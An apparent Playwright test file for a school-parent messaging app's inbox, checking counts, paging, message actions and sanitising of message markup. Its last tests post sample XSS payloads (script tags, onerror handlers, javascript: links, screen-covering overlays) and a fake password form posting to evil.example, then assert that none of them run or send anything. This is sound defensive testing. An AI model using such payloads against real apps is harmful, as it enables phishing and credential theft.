import type { Page } from '@playwright/test'
import { TEACHERS } from '../server/src/core/seed'
import { INLINE_HANDLER_REFUSED, expect, screenshot, test, type Demo } from './fixtures'
import { longPress, wheelAndRest } from './gestures'
import { field, goHome, settled, shown, signIn } from './screens'

/**
 * One spelling serves in three places: the row's data-category attribute, the end of the list's
 * address and the "from" field of a message. The label on the screen may differ, as the OrvelApp
 * row shows.
 */
type Category = 'Attendance' | 'Teacher' | 'School' | 'OrvelApp'
const CATEGORIES: Category[] = ['Attendance', 'Teacher', 'School', 'OrvelApp']


const row = (page: Page, c: Category) => shown(page.locator(`ion-item[data-category="${c}"]`))
/**
 * The element exists only while there is something to count. A cleared category is therefore
 * checked with toHaveCount(0), not with the text "0".
 */
const count = (page: Page, c: Category) => row(page, c).locator('[data-testid="category-count"]')
const headings = (page: Page) => shown(page.locator('.msgs-heading'))
/** The part of Ionic's scroll area the tests read. */
interface IonContentLike extends HTMLElement {
  /**
   * ion-content does not scroll itself but through an inner element, which this method hands out
   * asynchronously.
   */
  getScrollElement(): Promise<HTMLElement>
}

/**
 * Waits until the list stands still: no page on its way, and none it would ask for by itself (while
 * it ends inside the window, a tall one say, it asks for the next page at once).
 */
const listIdle = (page: Page) => expect(shown(page.locator('.paged-list'))).toHaveAttribute('aria-busy', 'false')

/**
 * Scrolls the list down with the mouse wheel, as a parent does, until `count` days show. The wheel
 * turns only while no page is on its way: turns given meanwhile would carry the list past the page
 * that comes, to the one after it.
 */
async function wheelUntil(page: Page, count: number) {
  const content = shown(page.locator('ion-content.msgs-content'))
  const box = await content.boundingBox()
  if (!box) throw new Error('no message list on the screen')
  await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2)
  for (let turn = 0; turn < 60; turn++) {
    await listIdle(page)
    if ((await headings(page).count()) >= count) break
    await wheelAndRest(page, content, 600)
  }
  await listIdle(page)
  await expect(headings(page)).toHaveCount(count)
}

const messages = (page: Page) => shown(page.locator('[data-testid="message"]'))
/** A one-pixel picture as a data: address. */
const PICTURE = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='

/** What the demo school holds for the parent, asked from its API as a first synchronisation would. */
async function inbox(demo: Demo): Promise<Array<{ from: string; datetime: string; message: string }>> {
  const token = await demo.signInToken()
  // Months count from 0, so this is 1 February 2016 in local time, meant to lie before any
  // message. The text form contains spaces and a zone offset, hence the encoding for use in a
  // path.
  const mark = encodeURIComponent(new Date(2016, 1, 1, 0, 0, 0).toString())
  const res = await fetch(`${demo.url}/api/school/getmessages/${mark}`, { headers: { authorization: token } })
  const body = (await res.json()) as { appData: [{ allApp: Array<{ from: string; datetime: string; message: string }> }] }
  return body.appData[0].allApp
}

const dayText = (iso: string) => {
  const d = new Date(iso)
  // Built from local time with the month raised by one: 2024-01-05T11:00:00 becomes 05-01-2024.
  // Near midnight the day depends on the time zone of the test process.
  return `${String(d.getDate()).padStart(2, '0')}-${String(d.getMonth() + 1).padStart(2, '0')}-${d.getFullYear()}`
}

/** The category's days as the list heads them, latest first. */
function daysOf(all: Awaited<ReturnType<typeof inbox>>, from: Category): string[] {
  // ISO date texts of the same form sort like the times they stand for, so comparing them as text
  // is enough. filter() makes a new array, so sorting leaves the caller's list as it was.
  const sorted = all.filter((m) => m.from === from).sort((a, b) => b.datetime.localeCompare(a.datetime))
  // A Set keeps the order of first appearance: messages of the 26th, 26th and 25th give two days,
  // the 26th first.
  return [...new Set(sorted.map((m) => dayText(m.datetime)))]
}

async function openCategory(page: Page, c: Category) {
  await row(page, c).click()
  // the list's header alone shows once the change of screen has finished
  await settled(page, new RegExp(`/parent/${c}$`))
  // Expects at least one message in the category; with an empty list there is no heading to wait
  // for.
  await expect(headings(page).first()).toBeVisible()
}

async function choose(page: Page, action: string) {
  await page.locator('ion-action-sheet').getByRole('button', { name: action, exact: true }).click()
  // Waits until the sheet has gone, because it would otherwise still cover the list for the next
  // step.
  await expect(page.locator('ion-action-sheet')).toHaveCount(0)
}

test.describe('home screen', () => {
  test('shows the four categories with the demo school counts and the reminders', async ({ page, demo }) => {
    const all = await inbox(demo)
    await signIn(page, demo.credentials)
    for (const c of CATEGORIES) {
      const expected = all.filter((m) => m.from === c).length
      await expect(count(page, c)).toHaveText(String(expected), { timeout: 15_000 })
    }
    await expect(row(page, 'OrvelApp')).toContainText('MyOrvelApp')
    for (const c of CATEGORIES) {
      await expect(row(page, c).locator('img')).toHaveJSProperty('complete', true)
      expect(await row(page, c).locator('img').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
    }
    // the newest Teacher message's date and time, as stored
    await expect(row(page, 'Teacher').locator('[data-testid="category-date"]')).toHaveText(/^\d{2}-\d{2}-\d{4} \d{2}:\d{2}:\d{2}$/)
    await expect(shown(page.getByTestId('header-badge'))).toHaveText('0')
    const reminders = shown(page.getByTestId('reminders'))
    await expect(reminders).toContainText('Please change your default password and validate your profile')
    await expect(reminders).toContainText('Please verify your phone number')
    await expect(reminders).toContainText('Please verify your email')
    for (const name of ['Refresh', 'Profile', 'Change password', 'Verify', 'Send code', 'Send link']) {
      await expect(reminders.getByRole('button', { name, exact: true })).toBeVisible()
    }
    await page.setViewportSize({ width: 360, height: 740 })
    await expect(shown(page.locator('ion-menu-button'))).toBeVisible()
    await screenshot(page, 'inbox-home-phone')
    await page.setViewportSize({ width: 1280, height: 800 })
    await expect(count(page, 'School')).toBeVisible()
    await screenshot(page, 'inbox-home-desktop')
  })

  test('a message posted while home is shown raises its row, not the header badge', async ({ page, demo }) => {
    await signIn(page, demo.credentials)
    const before = Number(await count(page, 'School').textContent({ timeout: 15_000 }))
    await expect(count(page, 'School')).toHaveText(String(before))
    await demo.postMessage({ from: 'School', message: 'Sports day moved to Friday.' })
    await expect(count(page, 'School')).toHaveText(String(before + 1), { timeout: 10_000 })
    await expect(shown(page.getByTestId('header-badge'))).toHaveText('0')
  })

  test('50 messages posted 100 ms apart all reach the list, also after a reload', async ({ page, demo }) => {
    test.setTimeout(90_000)
    await signIn(page, demo.credentials)
    const before = Number(await count(page, 'School').textContent({ timeout: 15_000 }))
    const texts = Array.from({ length: 50 }, (_, i) => `Quick note ${i + 1} of 50`)
    await demo.postMessages(texts.map((message) => ({ from: 'School', message })), 100)
    await expect(count(page, 'School')).toHaveText(String(before + 50), { timeout: 20_000 })
    await expect(shown(page.getByTestId('header-badge'))).toHaveText('0')

    const notes = () => messages(page).filter({ hasText: /Quick note \d+ of 50/ })
    await openCategory(page, 'School')
    await expect(notes()).toHaveCount(50)
    // the newest first
    expect((await notes().locator('.msgs-bubble').allTextContents()).map((t) => t.trim())).toEqual([...texts].reverse())
    await page.reload()
    await expect(headings(page).first()).toBeVisible({ timeout: 15_000 })
    await expect(notes()).toHaveCount(50)
  })
})

test.describe('message list', () => {
  test('shows the newest days, loads older ones on scrolling, and clears the count', async ({ page, demo }) => {
    const days = daysOf(await inbox(demo), 'School')
    await signIn(page, demo.credentials)
    await expect(count(page, 'School')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'School')
    await expect(shown(page.locator('.msgs-title'))).toHaveText('School')
    await expect(headings(page).first()).toHaveText(days[0])
    // a tall window may ask for the next page at once: what shows is read once the list stands still
    await listIdle(page)
    const shownDays = await headings(page).allTextContents()
    const first = shownDays.length
    expect(first).toBeGreaterThanOrEqual(5)
    expect(first % 5).toBe(0)
    expect(shownDays).toEqual(days.slice(0, first))
    await page.setViewportSize({ width: 360, height: 740 })
    await screenshot(page, 'inbox-list-phone')

    await wheelUntil(page, first + 5)
    expect(await headings(page).allTextContents()).toEqual(days.slice(0, first + 5))

    await goHome(page)
    await expect(row(page, 'School')).toBeVisible()
    await expect(count(page, 'School')).toHaveCount(0)
    await expect(count(page, 'Teacher')).toBeVisible()
  })

  test('the mouse wheel pages through the older days, page after page, to the last one', async ({ page, demo }) => {
    const all = await inbox(demo)
    const teacher = daysOf(all, 'Teacher')
    const orvel = daysOf(all, 'OrvelApp')
    expect(teacher.length).toBeGreaterThanOrEqual(25)
    await page.setViewportSize({ width: 390, height: 844 })
    await signIn(page, demo.credentials)
    await expect(count(page, 'Teacher')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'Teacher')
    await listIdle(page)
    const first = await headings(page).count()
    // four pages beyond the first, each asked for by scrolling to the end
    for (let n = first + 5; n <= first + 20; n += 5) {
      await wheelUntil(page, n)
      expect(await headings(page).allTextContents()).toEqual(teacher.slice(0, n))
    }

    // a category read to its end: after the last page, one more scroll finds nothing and the
    // scroll area goes
    await goHome(page)
    await openCategory(page, 'OrvelApp')
    await wheelUntil(page, orvel.length)
    expect(await headings(page).allTextContents()).toEqual(orvel)
    const area = shown(page.locator('ion-infinite-scroll'))
    await expect(async () => {
      await page.mouse.wheel(0, 600)
      await expect(area).toHaveCount(0, { timeout: 500 })
    }).toPass()
    await expect(headings(page)).toHaveCount(orvel.length)
  })

  test('a message for the category on the screen appears on top without raising the badge', async ({ page, demo }) => {
    await signIn(page, demo.credentials)
    await expect(count(page, 'Teacher')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'Teacher')
    await demo.postMessage({ from: 'Teacher', message: 'Library books are due back on Monday.' })
    await expect(messages(page).first()).toContainText('Library books are due back on Monday.', { timeout: 10_000 })
    await expect(shown(page.getByTestId('header-badge'))).toHaveText('0')
    await demo.postMessage({ from: 'School', message: 'The canteen is closed tomorrow.' })
    await expect(shown(page.getByTestId('header-badge'))).toHaveText('1', { timeout: 10_000 })
    await expect(messages(page).filter({ hasText: 'The canteen is closed tomorrow.' })).toHaveCount(0)
  })

  test('a list left and opened again is built anew, with what came meanwhile', async ({ page, demo }) => {
    await signIn(page, demo.credentials)
    await expect(count(page, 'Teacher')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'Teacher')
    await goHome(page)
    // while the list is not shown it ignores new messages: only a rebuilt list can show this one
    await demo.postMessage({ from: 'Teacher', message: 'Swimming lessons start next week.' })
    await expect(count(page, 'Teacher')).toHaveText('1', { timeout: 10_000 })
    await openCategory(page, 'Teacher')
    await expect(messages(page).first()).toContainText('Swimming lessons start next week.')
    await goHome(page)
    await expect(count(page, 'Teacher')).toHaveCount(0)
  })

  test('fills a tall window without scrolling', async ({ page, demo }) => {
    await page.setViewportSize({ width: 1280, height: 2400 })
    await signIn(page, demo.credentials)
    await expect(count(page, 'OrvelApp')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'OrvelApp')
    const content = shown(page.locator('ion-content.msgs-content'))
    await expect
      .poll(async () => content.evaluate(async (el) => {
        const s = await (el as IonContentLike).getScrollElement()
        return s.scrollHeight > s.clientHeight
      }))
      .toBe(true)
  })

  test('a deleted message stays gone after reopening', async ({ page, demo }) => {
    await demo.postMessage({ from: 'Attendance', message: 'Ira left early with her uncle.' })
    await signIn(page, demo.credentials)
    await expect(count(page, 'Attendance')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'Attendance')
    const target = messages(page).filter({ hasText: 'Ira left early with her uncle.' })
    await expect(target).toHaveCount(1)
    await longPress(page, target)
    await expect(page.locator('ion-action-sheet').getByRole('button')).toHaveText(['Copy', 'Delete Message', 'Cancel'])
    await choose(page, 'Delete Message')
    await expect(target).toHaveCount(0)

    await goHome(page)
    await openCategory(page, 'Attendance')
    await expect(messages(page).first()).toBeVisible()
    await expect(messages(page).filter({ hasText: 'Ira left early with her uncle.' })).toHaveCount(0)
  })

  test('a message\'s actions button opens what a long press opens, its text in view beside it', async ({ page, demo }) => {
    await demo.postMessage({ from: 'Attendance', message: 'Ira left early with her uncle, who signed her out at the gate at noon.' })
    await page.setViewportSize({ width: 360, height: 740 })
    await signIn(page, demo.credentials)
    await expect(count(page, 'Attendance')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'Attendance')
    const target = messages(page).filter({ hasText: 'Ira left early' })
    const button = target.getByRole('button', { name: 'Message actions' })
    const [bubble, more] = [await target.locator('.msgs-bubble').boundingBox(), await button.boundingBox()]
    expect(bubble!.x + bubble!.width).toBeLessThanOrEqual(more!.x)
    expect(more!.height).toBeGreaterThanOrEqual(44)
    await button.click()
    await expect(page.locator('ion-action-sheet').getByRole('button')).toHaveText(['Copy', 'Delete Message', 'Cancel'])
    await choose(page, 'Cancel')
    await expect(page.locator('ion-action-sheet')).toHaveCount(0)
  })

  test('"Reply" on a Teacher message opens the teacher tab with the sender\'s user id', async ({ page, demo }) => {
    const teacher = TEACHERS[2]
    await demo.postMessage({
      from: 'Teacher',
      message: 'Please send the signed form.',
      id: { userId: teacher.userId, fullName: teacher.fullName },
    })
    await signIn(page, demo.credentials)
    await expect(count(page, 'Teacher')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'Teacher')
    const target = messages(page).filter({ hasText: 'Please send the signed form.' })
    await expect(target).toContainText(`User Id: ${teacher.userId} , Name: ${teacher.fullName}`)
    await longPress(page, target)
    await expect(page.locator('ion-action-sheet').getByRole('button')).toHaveText(['Copy', 'Delete Message', 'Reply', 'Cancel'])
    await choose(page, 'Reply')
    await expect(page).toHaveURL(new RegExp(`/parent/message/teachermessage/${teacher.userId}$`))
    await expect(field(page, 'User ID')).toHaveValue(String(teacher.userId))
    await expect(shown(page.getByRole('tab', { name: 'Teacher' }))).toBeVisible()
  })

  test('a message\'s actions are named after it, open by a long press, a right click or the keyboard, and Cancel leaves all as it was', async ({ page, demo }) => {
    await demo.postMessage({ from: 'School', message: 'Sports day is moved to <b>Friday</b> because of the rain.' })
    await signIn(page, demo.credentials)
    await expect(count(page, 'School')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'School')
    const target = messages(page).filter({ hasText: 'Sports day is moved to Friday' })
    const sheet = page.locator('ion-action-sheet')
    const opened = async () => {
      await expect(sheet.locator('.action-sheet-title')).toHaveText('Sports day is moved to Friday…')
      await expect(sheet.getByRole('button')).toHaveText(['Copy', 'Delete Message', 'Reply', 'Cancel'])
      await expect(sheet.getByRole('button', { name: 'Delete Message' })).toHaveClass(/action-sheet-destructive/)
    }
    for (const size of [{ width: 360, height: 740 }, { width: 1280, height: 800 }]) {
      await page.setViewportSize(size)
      await longPress(page, target)
      await opened()
      await screenshot(page, `inbox-actions-${size.width}`)
      await choose(page, 'Cancel')
    }
    await target.click({ button: 'right' })
    await opened()
    await choose(page, 'Cancel')
    for (const key of ['Enter', 'ContextMenu']) {
      await target.focus()
      await page.keyboard.press(key)
      await opened()
      await choose(page, 'Cancel')
    }
    await expect(target).toHaveCount(1)
    await expect(page.locator('ion-toast')).toHaveCount(0)
    await expect(page).toHaveURL(/\/parent\/School$/)
  })

  test('"Copy" and "Delete Message" say so in a notice; "Undo" puts the message back where it was', async ({ page, context, demo }) => {
    await context.grantPermissions(['clipboard-read', 'clipboard-write'])
    // as the list shows them: the one received last first
    const texts = ['Bring a packed lunch on Monday.', 'The swimming gala is on Thursday.', 'Parents evening starts at five.']
    for (const message of [...texts].reverse()) await demo.postMessage({ from: 'Attendance', message })
    await signIn(page, demo.credentials)
    await expect(count(page, 'Attendance')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'Attendance')
    const bubbles = () => messages(page).locator('.msgs-bubble').allTextContents().then((all) => all.map((t) => t.trim()).slice(0, 3))
    await expect.poll(bubbles).toEqual(texts)
    const toast = page.locator('ion-toast')

    await longPress(page, messages(page).filter({ hasText: texts[1] }))
    await choose(page, 'Copy')
    await expect(toast).toContainText('Message copied')
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(texts[1])
    await expect(toast).toHaveCount(0, { timeout: 5000 })

    await longPress(page, messages(page).filter({ hasText: texts[1] }))
    await choose(page, 'Delete Message')
    await expect(toast).toContainText('Message deleted')
    await expect.poll(bubbles).toEqual([texts[0], texts[2], expect.any(String)])
    await toast.getByRole('button', { name: 'Undo' }).click()
    await expect(toast).toHaveCount(0)
    await expect.poll(bubbles).toEqual(texts)
    // back in the store too: a list opened again shows it in its place
    await goHome(page)
    await openCategory(page, 'Attendance')
    await expect.poll(bubbles).toEqual(texts)
  })

  test('a link in a message opens in a new window, the app staying where it is', async ({ page, context, demo }) => {
    await context.route('https://larkspurvalley.example/**', (route) => route.fulfill({ body: 'The notice', contentType: 'text/plain' }))
    await demo.postMessage({ from: 'School', message: 'Please <a href="https://larkspurvalley.example/notice">read the notice</a>.' })
    await signIn(page, demo.credentials)
    await expect(count(page, 'School')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'School')
    const popup = page.waitForEvent('popup')
    await shown(page.getByRole('link', { name: 'read the notice' })).click()
    expect((await popup).url()).toBe('https://larkspurvalley.example/notice')
    await expect(page).toHaveURL(/\/parent\/School$/)
    await expect(messages(page).filter({ hasText: 'read the notice' })).toHaveCount(1)
  })

  test('a category without messages says so', async ({ page, demo }) => {
    await demo.override({
      method: 'GET',
      path: '/api/school/getmessages/',
      body: { message: 'Successful', updated: new Date().toString(), appData: [{ allApp: [] }] },
    })
    await signIn(page, demo.credentials)
    await row(page, 'Attendance').click()
    await settled(page, /\/parent\/Attendance$/)
    await expect(shown(page.getByText('No messages yet'))).toBeVisible()
    await expect(headings(page)).toHaveCount(0)
    for (const size of [{ width: 360, height: 740 }, { width: 1280, height: 800 }]) {
      await page.setViewportSize(size)
      await screenshot(page, `inbox-empty-${size.width}`)
    }
  })

  test.describe('with event handlers in its markup', () => {
    // the policy refuses them as the cleaner parses the text (nothing runs): Chromium says so
    test.use({ allowedConsoleErrors: [INLINE_HANDLER_REFUSED] })

    test('markup that could run code shows as text and runs nothing; odd texts keep the layout', async ({ page, demo }) => {
      const long = 'x'.repeat(300)
      const texts = [
        'Hello <script>window.__ran = "script"</script>parents',
        'Photo <img src="/nothing.png" onerror="window.__ran = \'onerror\'"> here',
        '<a href="javascript:window.__ran=\'link\'">click me</a>',
        `Long ${long} and https://larkspurvalley.example/${'a/'.repeat(80)}`,
        '<b>never closed <i>markup',
        ' ',
      ]
      for (const [i, message] of texts.entries()) {
        await demo.postMessage({ from: 'School', message, datetime: new Date(Date.now() - i * 1000).toISOString() })
      }
      await signIn(page, demo.credentials)
      await expect(count(page, 'School')).toBeVisible({ timeout: 15_000 })
      await page.setViewportSize({ width: 360, height: 740 })
      await openCategory(page, 'School')
      const bubbles = shown(page.locator('.msgs-bubble'))
      await expect(bubbles.filter({ hasText: 'Hello parents' })).toHaveCount(1)
      await expect(bubbles.filter({ hasText: 'click me' })).toHaveCount(1)
      await bubbles.filter({ hasText: 'click me' }).locator('a').click()
      await expect(shown(page.locator('.msgs-bubble [onerror]'))).toHaveCount(0)
      await expect(shown(page.locator('.msgs-bubble script'))).toHaveCount(0)
      expect(await page.evaluate(() => (window as { __ran?: string }).__ran)).toBeUndefined()
      await expect(page).toHaveURL(/\/parent\/School$/)
      // nothing wider than the phone
      const widest = await shown(page.locator('.msgs-column')).evaluate((el) => el.scrollWidth - el.clientWidth)
      expect(widest).toBeLessThanOrEqual(0)
      await screenshot(page, 'inbox-list-bad-input-phone')
      await page.setViewportSize({ width: 1280, height: 800 })
      await screenshot(page, 'inbox-list-desktop')
    })
  })

  test('markup that reaches beyond its text shows as text, covers nothing and posts nothing', async ({ page, demo }) => {
    const payloads = [
      '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(200,0,0,0.6)">Layer over the screen</div>',
      '<style>ion-header, ion-toolbar { display: none !important } body { filter: invert(1) }</style>Restyled app',
      '<form action="https://evil.example/collect" method="post">Your password: <input name="password" autofocus><button>Send</button></form>',
      `<img src="${PICTURE}" alt="Wide picture" width="2000" height="1000"> Wide picture`,
    ]
    for (const [i, message] of payloads.entries()) {
      await demo.postMessage({ from: 'School', message, datetime: new Date(Date.now() - i * 1000).toISOString() })
    }
    const elsewhere: string[] = []
    page.on('request', (request) => {
      if (!request.url().startsWith(demo.url) && !request.url().startsWith('data:')) elsewhere.push(request.url())
    })
    await page.setViewportSize({ width: 360, height: 740 })
    await signIn(page, demo.credentials)
    await expect(count(page, 'School')).toBeVisible({ timeout: 15_000 })
    await openCategory(page, 'School')
    const bubbles = shown(page.locator('.msgs-bubble'))
    for (const text of ['Layer over the screen', 'Restyled app', 'Your password: Send', 'Wide picture']) {
      await expect(bubbles.filter({ hasText: text })).toHaveCount(1)
    }
    await expect(shown(page.locator('.msgs-bubble :is([style], [class], style, form, input, button)'))).toHaveCount(0)

    // the layer stays inside its bubble, the header shows unchanged, the picture fits its bubble
    const layer = await bubbles.filter({ hasText: 'Layer over the screen' }).boundingBox()
    expect(layer!.height).toBeLessThan(100)
    expect(layer!.width).toBeLessThan(360)
    await expect(shown(page.locator('ion-header ion-toolbar')).first()).toBeVisible()
    expect(await page.evaluate(() => getComputedStyle(document.body).filter)).toBe('none')
    const picture = bubbles.filter({ hasText: 'Wide picture' })
    await expect(picture.locator('img')).toHaveJSProperty('complete', true)
    const [pictureBox, bubbleBox] = [await picture.locator('img').boundingBox(), await picture.boundingBox()]
    expect(pictureBox!.width).toBeLessThanOrEqual(bubbleBox!.width)
    const widest = await shown(page.locator('.msgs-column')).evaluate((el) => el.scrollWidth - el.clientWidth)
    expect(widest).toBeLessThanOrEqual(0)
    await screenshot(page, 'inbox-list-markup-phone')

    // typing where the form stood sends nothing; the header badge still takes the tap
    await bubbles.filter({ hasText: 'Your password' }).click()
    await page.keyboard.type('secret')
    await page.setViewportSize({ width: 1280, height: 800 })
    await screenshot(page, 'inbox-list-markup-desktop')
    await goHome(page)
    expect(elsewhere).toEqual([])
    expect((await demo.requests()).filter((r) => JSON.stringify(r.body ?? '').includes('secret'))).toEqual([])
  })
})
